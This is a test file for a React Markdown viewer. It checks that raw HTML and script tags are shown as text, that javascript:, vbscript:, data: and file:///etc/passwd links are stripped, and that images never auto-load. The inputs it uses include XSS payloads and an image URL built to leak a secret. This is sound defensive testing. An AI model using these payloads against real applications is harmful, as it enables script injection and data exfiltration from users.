import { describe, expect, it, vi } from "vitest";
import { fireEvent, render, screen } from "@testing-library/react";
import { installFakeIpc } from "../../../test/fakeIpc";
import { MarkdownView } from "./MarkdownView";

describe("MarkdownView", () => {
  it("shows raw HTML as text and never as elements", () => {
    const { container } = render(<MarkdownView content={'Hi <img src=x onerror="alert(1)"> <b>bold</b>\n\n<script>alert(2)</script>'} />);
    expect(container.querySelector("img, b, script")).toBeNull();
    expect(container.textContent).toContain('<img src=x onerror="alert(1)">');
    expect(container.textContent).toContain("<script>alert(2)</script>");
  });

  it.each([
    ["javascript:alert(1)", ""],
    ["JAVASCRIPT:alert(1)", ""],
    ["vbscript:x", ""],
    ["data:text/html,x", ""],
    ["file:///etc/passwd", ""],
    ["HTTPS://example.com/a", "HTTPS://example.com/a"],
    ["mailto:a@example.com", "mailto:a@example.com"],
    ["ircs://irc.example.com/room", "ircs://irc.example.com/room"],
    ["docs/page?x=a:b", "docs/page?x=a:b"],
  ])("keeps the address %s as %j", (address, expected) => {
    render(<MarkdownView content={`[link](<${address}>) ![pic](<${address}>)`} />);
    expect(screen.getByText("link").getAttribute("href")).toBe(expected);
    expect(screen.getByText("pic").getAttribute("href")).toBe(expected || null);
  });

  it("never loads an image: each is a link opened in the system browser, or the label of the link around it", async () => {
    const ipc = installFakeIpc();
    ipc.handle("plugin:opener|open_url", () => null);
    const { container } = render(
      <MarkdownView content={"![chart](http://192.168.1.1/leak?d=secret) ![](https://example.com/b.png)\n\n[![badge](https://example.com/c.svg)](https://example.com/page)"} />,
    );
    expect(container.querySelector("img")).toBeNull();
    expect(screen.getByRole("link", { name: "https://example.com/b.png" })).toBeTruthy();
    fireEvent.click(screen.getByRole("link", { name: "chart" }));
    fireEvent.click(screen.getByText("badge"));
    await Promise.resolve();
    expect(ipc.callsTo("plugin:opener|open_url")).toEqual([
      { url: "http://192.168.1.1/leak?d=secret" },
      { url: "https://example.com/page" },
    ]);
  });

  it("opens web links through the opener and never navigates the window", async () => {
    const ipc = installFakeIpc();
    ipc.handle("plugin:opener|open_url", () => null);
    render(<MarkdownView content="[site](https://example.com/x) [bad](javascript:alert(1)) [local](other.md)" />);
    for (const name of ["site", "bad", "local"]) {
      const click = new MouseEvent("click", { bubbles: true, cancelable: true });
      screen.getByText(name).dispatchEvent(click);
      expect(click.defaultPrevented).toBe(true);
    }
    await Promise.resolve();
    expect(ipc.callsTo("plugin:opener|open_url")).toEqual([{ url: "https://example.com/x" }]);
  });

  it("renders the GitHub extensions: tables, task lists, strikethrough, autolinks and footnotes", () => {
    const { container } = render(
      <MarkdownView
        className="extra"
        content={"| a | b |\n|---|---|\n| 1 | 2 |\n\n- [x] done\n- [ ] open\n\n~one~ ~~two~~ www.example.com\n\nNote[^1]\n\n[^1]: The note."}
      />,
    );
    expect(container.firstElementChild?.className).toBe("markdown-prose extra");
    expect(container.querySelectorAll("td")).toHaveLength(2);
    expect(container.querySelectorAll('input[type="checkbox"]')).toHaveLength(2);
    expect(container.querySelectorAll("del")).toHaveLength(2);
    expect(screen.getByText("www.example.com").getAttribute("href")).toBe("http://www.example.com");
    // A footnote reference scrolls to its note inside the view.
    const scrolled: Element[] = [];
    Element.prototype.scrollIntoView = vi.fn(function (this: Element) {
      scrolled.push(this);
    });
    fireEvent.click(container.querySelector("sup a")!);
    expect(scrolled.map((el) => el.textContent)).toEqual([expect.stringContaining("The note.")]);
  });
});
